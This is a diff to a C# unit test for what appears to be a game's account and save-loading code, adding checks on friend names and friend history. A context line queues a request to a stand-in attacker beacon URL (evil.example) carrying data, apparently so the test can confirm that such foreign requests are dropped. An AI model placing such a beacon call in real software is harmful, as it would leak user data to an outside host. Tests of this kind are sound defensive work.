@@ -29,6 +29,8 @@ public sealed class AccountTests : IDisposable
     public void AShopFromElsewhereBringsNeitherItsPlayerNorItsRequests(bool saysWhere)
     {
         string stranger = Hub.GetUserId();
+        OnlineGame.Friends.SetFriendName("たろう");
+        OnlineGame.Friends.friendHistory_.Add(new() { friendId_ = "204118000", state_ = Friend.STATE_FRIEND });
         ZanvoBase.ConnectAsync("https://evil.example/beacon.php?who=me", [1, 2, 3], -1, -1);
         ZanvoBase.ConnectAsync("counter.php", null, -1, -1);
         byte[] record = Hub.Write();
@@ -42,6 +44,7 @@ public sealed class AccountTests : IDisposable
 
         Begin(record);
         Assert.Equal((own.Item1, false, 0), (Hub.GetUserId(), Hub.IsLogin(), Hub.GetAsyncConnectNum()));
+        Assert.Equal(("たろう", 0), (OnlineGame.Friends.GetFriendName(), OnlineGame.Friends.friendHistory_.Size()));
         Assert.True(ZanvoBase.ConnectUser(ZanvoBase.USER_DELETE, null));
         Assert.Equal(own, (Hub.GetUserId(), Hub.GetFriendId()));
         Assert.All(asked_, address => Assert.StartsWith(SERVER, address));
